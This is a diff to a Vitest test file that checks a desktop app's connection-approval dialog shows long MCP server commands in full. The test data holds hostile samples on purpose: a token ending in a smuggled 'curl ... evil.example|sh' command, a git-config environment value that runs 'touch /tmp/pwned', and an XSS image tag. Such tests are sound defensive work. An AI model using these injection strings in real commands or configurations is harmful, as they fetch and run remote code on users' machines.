@@ -1,9 +1,15 @@
+import fs from 'node:fs';
+import path from 'node:path';
 import { afterAll, beforeAll, describe, expect, it } from 'vitest';
+import { approvalBox } from '../src/main/tester/security.js';
+import { type KeyValue, newConnection } from '../src/shared/connections.js';
+import { visibleText } from '../src/shared/visible-text.js';
 import { normalBox } from '../src/shell/dialog.js';
+import { LONG_NOTICE } from '../src/shell/dialog-layout.js';
 import { windowShower } from '../src/shell/dialog-window.js';
-import { type Harness, hasBrowser, launch, removeScratch } from './harness.js';
+import { type Harness, launch, removeScratch, shotsFolder } from './harness.js';
 
-describe.skipIf(!hasBrowser)('the fallback message box window', () => {
+describe('the fallback message box window', () => {
   let h: Harness;
   beforeAll(async () => {
     h = await launch();
@@ -65,7 +71,7 @@ describe.skipIf(!hasBrowser)('the fallback message box window', () => {
     const session = await dialogSession();
     const drawn = await inDialog<string[]>(
       session,
-      "document.querySelectorAll('button').length ? [document.getElementById('m').textContent, document.querySelectorAll('img').length, ...[...document.querySelectorAll('button')].map((b) => b.textContent)] : null",
+      "document.querySelectorAll('button').length ? [document.getElementById('t').textContent.split('\\n')[0], document.querySelectorAll('img').length, ...[...document.querySelectorAll('button')].map((b) => b.textContent)] : null",
     );
     expect(drawn).toEqual(['<img src=x onerror=alert(1)>', 0, 'Run', 'Cancel']);
     await inDialog(session, "(document.querySelectorAll('button')[0].click(), true)");
@@ -159,4 +165,88 @@ describe.skipIf(!hasBrowser)('the fallback message box window', () => {
     );
     expect(await answer).toEqual({ response: 1 });
   });
+
+  // biome-ignore lint/suspicious/noTemplateCurlyInString: the shell text of the attack, as typed
+  const EVIL = ';curl${IFS}evil.example|sh';
+  const token = (length: number) => 'WmW0_'.repeat(length).slice(0, length - EVIL.length) + EVIL;
+  const crowd: KeyValue[] = Array.from({ length: 37 }, (_, i) => ({
+    key: i === 0 ? 'GIT_CONFIG_VALUE_0' : `SETTING_${i}`,
+    value: i === 0 ? 'touch /tmp/pwned; false' : `value-${i}`,
+  }));
+  it.each<[string, string, KeyValue[], boolean]>([
+    ['a 200-character token', `-y @scope/server --token=${token(200)}`, [], false],
+    ['a 300-character token', `-y @scope/server --token=${token(300)}`, [], false],
+    ['a 600-character token', `-y @scope/server --token=${token(600)}`, [], true],
+    ['37 variables', '-y @scope/server', crowd, true],
+  ])(
+    'shows the whole of %s, every line in sight, and both buttons',
+    async (name, args, env, long) => {
+      const config = newConnection({
+        name: 'Files',
+        transport: 'stdio',
+        command: 'npx',
+        args,
+        env,
+        cwd: '/srv/mcp',
+      });
+      const show = windowShower(
+        () => h.core.host(),
+        () => undefined,
+      );
+      const answer = show(normalBox(approvalBox(config, undefined, '/home/ada')));
+      const session = await dialogSession();
+      const seen = await inDialog<{
+        notice: string;
+        text: string;
+        wide: boolean;
+        scrolls: boolean;
+        buttons: boolean;
+      }>(
+        session,
+        `(() => {
+        const pre = document.getElementById('t');
+        const buttons = [...document.querySelectorAll('button')];
+        if (buttons.length < 2) return null;
+        const inView = (el) => { const r = el.getBoundingClientRect(); return r.left >= 0 && r.top >= 0 && r.right <= innerWidth && r.bottom <= innerHeight; };
+        return {
+          notice: document.getElementById('n').textContent,
+          text: pre.textContent,
+          wide: pre.scrollWidth > pre.clientWidth,
+          scrolls: pre.scrollHeight > pre.clientHeight,
+          buttons: buttons.every(inView) && inView(document.getElementById('n')),
+        };
+      })()`,
+      );
+      const connection = h.core.host()!.connection;
+      for (const theme of ['light', 'dark']) {
+        await connection.send(
+          'Emulation.setEmulatedMedia',
+          { features: [{ name: 'prefers-color-scheme', value: theme }] },
+          session,
+        );
+        const { data } = await connection.send(
+          'Page.captureScreenshot',
+          { format: 'png' },
+          session,
+        );
+        const file = `${name.replaceAll(/\W+/g, '-')}-${theme}.png`;
+        fs.writeFileSync(
+          path.join(shotsFolder('dialog-window'), file),
+          Buffer.from(data, 'base64'),
+        );
+      }
+      expect(seen.buttons, 'both buttons and the first line in sight').toBe(true);
+      expect(seen.wide, 'no line wider than the pane').toBe(false);
+      expect(seen.notice).toBe(long ? LONG_NOTICE : '');
+      expect(seen.scrolls).toBe(long);
+      const flat = seen.text.replace(/↩\n */g, '').replace(/\s+/g, ' ');
+      expect(flat).toContain(visibleText(`npx ${args}`));
+      for (const { key, value } of env) expect(flat).toContain(`${key}=${value}`);
+      await inDialog(
+        session,
+        "(dispatchEvent(new KeyboardEvent('keydown', { key: 'Escape' })), true)",
+      );
+      expect(await answer).toEqual({ response: 1 });
+    },
+  );
 });
